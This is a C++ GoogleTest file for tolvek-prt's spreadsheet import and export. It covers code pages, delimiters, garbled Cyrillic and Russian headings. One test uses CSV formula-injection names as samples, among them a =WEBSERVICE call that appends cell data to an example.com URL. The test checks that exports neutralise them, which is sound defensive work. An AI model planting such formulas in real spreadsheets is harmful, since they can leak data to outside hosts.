// SPDX-License-Identifier: GPL-3.0-or-later
// tolvek-prt export and import with tables as spreadsheets and data-frame libraries save them:
// each code page and delimiter, numbers as floats, garbled texts, formulas, Russian headings.
#include <gtest/gtest.h>

#include <filesystem>
#include <string>
#include <vector>

#include "ini/IniFile.h"
#include "tests/sheet/SheetSamples.h"
#include "tests/support/ScratchFolder.h"
#include "tests/support/SqliteScript.h"
#include "tests/tools/BulkToolRun.h"

namespace tolvek::test {
namespace {

using test::ReadBytes;
using test::ScratchFolder;
using test::Section;
using test::WriteBytes;

std::string Utf16(const std::u16string& text, bool littleEndian, bool mark = true) {
  std::string bytes = mark ? (littleEndian ? "\xFF\xFE" : "\xFE\xFF") : "";
  for (const char16_t unit : text) {
    const char low = static_cast<char>(unit & 0xFF);
    const char high = static_cast<char>(unit >> 8);
    bytes += littleEndian ? std::string{low, high} : std::string{high, low};
  }
  return bytes;
}

class PrtSpreadsheets : public ::testing::Test {
 protected:
  CommandRun Prt(const std::vector<std::string>& arguments, const std::string& input = "") {
    return RunPrt(arguments, folder.Path(), input);
  }

  ScratchFolder folder;
  std::string file = folder.File("things.prt");
};

// One edit, saved as each spreadsheet or library saves it: Cyrillic names, stats as floats.
TEST_F(PrtSpreadsheets, EachSavedFormOfATableChangesTheSameCells) {
  const std::string original = Section("sword", {"Name=x", "Type=2"}) + Section("axe", {"Name=y", "Type=5"});
  const struct {
    const char* label;
    std::string table;
    std::vector<std::string> options;
  } cases[] = {
      {"UTF-8 with a byte order mark, LF",
       "\xEF\xBB\xBFIdentifier,Name,Force,Type\nsword,Меч короля,4.0,2.0\naxe,Топор,1e1,5\n",
       {}},
      {"Windows-1251 with semicolons, as Excel saves under a Russian locale",
       "Identifier;Name;Force;Type\r\nsword;\xCC\xE5\xF7 "
       "\xEA\xEE\xF0\xEE\xEB\xFF;4.0;2.0\r\naxe;\xD2\xEE\xEF\xEE\xF0;1e1;5\r\n",
       {}},
      {"Windows-1251 after sep=; and with a semicolon ending every line",
       "sep=;\r\nIdentifier;Name;Force;Type;\r\nsword;\xCC\xE5\xF7 "
       "\xEA\xEE\xF0\xEE\xEB\xFF;4.0;2.0;\r\naxe;\xD2\xEE\xEF\xEE\xF0;1e1;5;\r\n",
       {}},
      {"Unicode text: UTF-16LE with tabs",
       Utf16(u"Identifier\tName\tForce\tType\r\nsword\tМеч короля\t4.0\t2.0\r\naxe\tТопор\t1e1\t5\r\n", true),
       {}},
      {"UTF-16BE with commas",
       Utf16(u"Identifier,Name,Force,Type\nsword,Меч короля,4.0,2.0\naxe,Топор,1E+1,5\n", false),
       {}},
      {"UTF-16 without a byte order mark, named",
       Utf16(u"Identifier;Name;Force;Type\r\nsword;Меч короля;4;2\r\naxe;Топор;10;5\r\n", true, false),
       {"--encoding", "utf-16"}},
      {"UTF-8 without a byte order mark, quoted, trailing delimiters",
       "\"Identifier\";\"Name\";\"Force\";\"Type\";\r\n\"sword\";\"Меч короля\";\"4.0\";\"2.0\";\r\n"
       "\"axe\";\"Топор\";\"10\";\"5\";\r\n",
       {}},
      {"JSON numbers",
       "[{\"Identifier\":\"sword\",\"Name\":\"Меч короля\",\"Force\":4.0,\"Type\":2.0},\n"
       "{\"Identifier\":\"axe\",\"Name\":\"Топор\",\"Force\":1e1,\"Type\":5}]",
       {"--format", "json"}},
      {"JSON in UTF-16LE",
       Utf16(u"[{\"Identifier\":\"sword\",\"Name\":\"Меч короля\",\"Force\":4.0,\"Type\":2},"
             u"{\"Identifier\":\"axe\",\"Name\":\"Топор\",\"Force\":10,\"Type\":5}]",
             true),
       {"--format", "json"}},
  };
  std::string expected = original;
  expected.replace(expected.find("Name=x"), 6, "Name=\xCC\xE5\xF7 \xEA\xEE\xF0\xEE\xEB\xFF");
  expected.replace(expected.find("Force=0"), 7, "Force=4");
  expected.replace(expected.find("Name=y"), 6, "Name=\xD2\xEE\xEF\xEE\xF0");
  expected.replace(expected.find("Force=0", expected.find("[axe]")), 7, "Force=10");
  for (const auto& c : cases) {
    SCOPED_TRACE(c.label);
    WriteBytes(file, original);
    WriteBytes(folder / "t.table", c.table);
    std::vector<std::string> arguments = {"import"};
    arguments.insert(arguments.end(), c.options.begin(), c.options.end());
    arguments.insert(arguments.end(), {file, "t.table"});
    const CommandRun run = Prt(arguments);
    EXPECT_EQ(run.exitCode, 0) << run.err;
    EXPECT_TRUE(run.out.starts_with("2 things changed: 4 keys\n")) << run.out;
    EXPECT_EQ(ReadBytes(file), expected);
  }
}

TEST_F(PrtSpreadsheets, RefusalsNameTheCellAsTheTableGaveIt) {
  const std::string original = Section("sword", {"Name=\xCC\xE5\xF7"}) + Section("axe", {});
  const struct {
    const char* label;
    std::string table;
    std::vector<std::string> messages;
    bool forced;  // whether --force takes the table
  } cases[] = {
      {"a float that is no whole number, and one past 32 bits",
       "Identifier,Force,Luck\r\nsword,4.5,2147483648\r\n",
       {"t.csv: line 2, column 2 (Force): 4.5 is not a whole number",
        "t.csv: line 2, column 3 (Luck): 2147483648 is beyond the whole numbers of 32 bits"},
       false},
      {"UTF-8 that a spreadsheet read as Windows-1251 and saved again",
       "\xEF\xBB\xBFIdentifier;Name\r\nsword;РњРµС‡ СЂС‹С†Р°СЂСЏ\r\n",
       {"t.csv: line 2, column 2 (Name): РњРµС‡ СЂС‹С†Р°СЂСЏ looks like UTF-8 read as Windows-1251"},
       true},
      {"Cyrillic replaced by question marks",
       "Identifier;Name\r\nsword;???\r\n",
       {"t.csv: line 2, column 2 (Name): ??? looks like Cyrillic replaced by \"?\""},
       true},
      {"a heading in Windows-1251",
       "Identifier;\xC8\xEC\xFF\r\nsword;x\r\n",
       {"t.csv: line 1, column 2: unknown column Имя"},
       false},
      {"a heading in UTF-16",
       Utf16(u"Identifier\tИмечко\r\nsword\tx\r\n", true),
       {"t.csv: line 1, column 2: unknown column Имечко"},
       false},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.label);
    WriteBytes(file, original);
    WriteBytes(folder / "t.csv", c.table);
    CommandRun run = Prt({"import", file, "t.csv"});
    EXPECT_EQ(run.exitCode, 2);
    for (const std::string& message : c.messages)
      EXPECT_NE(run.err.find(message), std::string::npos) << message << "\n" << run.err;
    EXPECT_NE(run.err.find("nothing was written to " + file), std::string::npos) << run.err;
    EXPECT_EQ(ReadBytes(file), original);
    run = Prt({"import", "--force", file, "t.csv"});
    EXPECT_EQ(run.exitCode, c.forced ? 0 : 2) << run.err;
  }
}

// A name that a spreadsheet would evaluate (a sum, a link, a web request) goes out as a text and
// comes back byte for byte.
TEST_F(PrtSpreadsheets, FormulaLookingNamesRoundTripByteForByte) {
  const std::string original =
      Section("sum", {"Name==1+1", "Force=-3"}) + Section("plus", {"Name=+7"}) +
      Section("link", {"Name==HYPERLINK(\"http://example.com\";\"\xCE\xF2\xEA\xF0\xFB\xF2\xFC\")"}) +
      Section("request", {"Name==WEBSERVICE(\"http://example.com/?\"&B2)"}) + Section("at", {"Name=@x"}) +
      Section("apostrophe", {"Name=''=2'"});
  WriteBytes(file, original);
  for (const std::vector<std::string>& options :
       std::vector<std::vector<std::string>>{{"--format", "csv"}, {"--delimiter", ";"}, {"--format", "tsv"}}) {
    std::vector<std::string> arguments = {"export"};
    arguments.insert(arguments.end(), options.begin(), options.end());
    arguments.push_back(file);
    const CommandRun exported = Prt(arguments);
    ASSERT_EQ(exported.exitCode, 0) << exported.err;
    if (options.back() == "csv") {
      for (const char* marked : {"\r\nsum,'=1+1,", "\r\nplus,'+7,", "\r\nat,'@x,", "\r\napostrophe,''=2,"})
        EXPECT_NE(exported.out.find(marked), std::string::npos) << marked << "\n" << exported.out;
      EXPECT_NE(exported.out.find(",-3,"), std::string::npos) << "a negative number is no formula";
    }
    WriteBytes(folder / "t.csv", exported.out);
    const CommandRun imported = Prt({"import", file, "t.csv", "--format", options.back() == "tsv" ? "tsv" : "csv"});
    EXPECT_EQ(imported.out, "no changes\n") << imported.err;
    EXPECT_EQ(ReadBytes(file), original);
  }
  WriteBytes(folder / "edited.csv", "Identifier,Name\r\nsum,'=2+2\r\nplus,'+8\r\n");
  EXPECT_EQ(Prt({"import", file, "edited.csv"}).exitCode, 0);
  ini::IniFile stored(file);
  EXPECT_EQ(stored.ReadString("sum", "Name", ""), "=2+2");
  EXPECT_EQ(stored.ReadString("plus", "Name", ""), "+8");
}

// The table window's Russian form: its headings and the catalogue's type names.
TEST_F(PrtSpreadsheets, RussianHeadingsAndTypeNamesRoundTrip) {
  MakeSqlite(folder / "db.mdb",
             "CREATE TABLE ThingType(ID INTEGER, RusName TEXT, ForArt INTEGER);"
             "INSERT INTO ThingType VALUES(5, 'Оружие', 1), (6, 'Броня', 1), (7, 'Скрытый', 0);" +
                 kSmallPicturesSql);
  const std::string original = Section("sword", {"Name=\xCC\xE5\xF7", "Type=5"}) + Section("helm", {"Type=$6"}) +
                               Section("odd", {"Type=7"}) + Section("bare", {}, false);
  WriteBytes(file, original);
  const CommandRun exported = Prt({"export", "--headings", "ru", "--delimiter", ";", file});
  ASSERT_EQ(exported.exitCode, 0) << exported.err;
  EXPECT_TRUE(exported.out.starts_with("\xEF\xBB\xBFИдентификатор;Название;ID;Тип;Мин.урон;Макс.урон;Сила;"))
      << exported.out.substr(0, 80);
  EXPECT_NE(exported.out.find(";Об.уворота противника;"), std::string::npos);
  EXPECT_NE(exported.out.find("\r\nsword;Меч;;Оружие;"), std::string::npos) << exported.out;
  EXPECT_NE(exported.out.find("\r\nhelm;;;Броня;"), std::string::npos) << exported.out;
  EXPECT_NE(exported.out.find("\r\nodd;;;Тип 7;"), std::string::npos) << "a type the list does not offer";
  WriteBytes(folder / "t.csv", exported.out);
  CommandRun imported = Prt({"import", file, "t.csv"});
  EXPECT_EQ(imported.out, "no changes\n") << imported.err;

  WriteBytes(folder / "t.csv", "Идентификатор;ТИП;Сила\r\nsword;броня;3\r\nhelm;Тип 9;1\r\n");
  imported = Prt({"import", file, "t.csv"});
  EXPECT_EQ(imported.exitCode, 0) << imported.err;
  ini::IniFile stored(file);
  EXPECT_EQ(stored.ReadString("sword", "Type", ""), "6");
  EXPECT_EQ(stored.ReadString("helm", "Type", ""), "9");
  EXPECT_EQ(stored.ReadString("sword", "Force", ""), "3");

  WriteBytes(folder / "t.csv", "Identifier;Type\r\nsword;Оружие\r\nhelm;Щит\r\n");
  imported = Prt({"import", "--catalogue", "other.mdb", file, "t.csv"});
  EXPECT_EQ(imported.exitCode, 2);
  EXPECT_NE(imported.err.find("line 2, column 2 (Type): Оружие is not a whole number, and the type names could not "
                              "be read: "),
            std::string::npos)
      << imported.err;
  imported = Prt({"import", file, "t.csv"});
  EXPECT_NE(imported.err.find("line 3, column 2 (Type): Щит is neither a whole number nor the name of a type"),
            std::string::npos)
      << imported.err;
  const CommandRun noCatalogue = Prt({"export", "--headings", "ru", "--catalogue", "other.mdb", file});
  EXPECT_EQ(noCatalogue.exitCode, 2);
  EXPECT_TRUE(noCatalogue.err.starts_with("tolvek-prt: the type names for --headings ru could not be read: "))
      << noCatalogue.err;
}

// A things file that a UTF-8 program (crudini, QSettings) rewrote is shown garbled by every
// reader of Windows-1251: check and show say so rather than print it silently.
TEST_F(PrtSpreadsheets, ThingsFilesThatAUtf8ProgramRewroteAreWarnedOf) {
  const struct {
    const char* label;
    std::string bytes;
    const char* warning;  // nullptr: none
  } cases[] = {
      {"Windows-1251", Section("sword", {"Name=\xCC\xE5\xF7"}), nullptr},
      {"UTF-8 of crudini", Section("sword", {"Name = Меч"}), "its text is UTF-8, not Windows-1251"},
      {"U+FFFD of QSettings", Section("sword", {"Name=\xEF\xBF\xBD\xEF\xBF\xBD\xEF\xBF\xBD"}), "it holds U+FFFD"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.label);
    WriteBytes(file, c.bytes);
    const CommandRun check = Prt({"check", file});
    const CommandRun strict = Prt({"check", "--warnings-fail", file});
    const CommandRun show = Prt({"show", file, "sword"});
    EXPECT_EQ(check.exitCode, 0) << check.err;
    EXPECT_EQ(show.exitCode, 0) << show.err;
    if (c.warning == nullptr) {
      EXPECT_EQ(check.err, "");
      EXPECT_EQ(strict.exitCode, 0);
      EXPECT_EQ(show.err.find("warning"), std::string::npos) << show.err;
      continue;
    }
    const std::string warning = "tolvek-prt: warning: " + file + ": " + c.warning;
    EXPECT_TRUE(check.err.starts_with(warning)) << check.err;
    EXPECT_EQ(strict.exitCode, 1);
    EXPECT_NE(show.err.find(warning), std::string::npos) << show.err;
  }
}

}  // namespace
}  // namespace tolvek::test
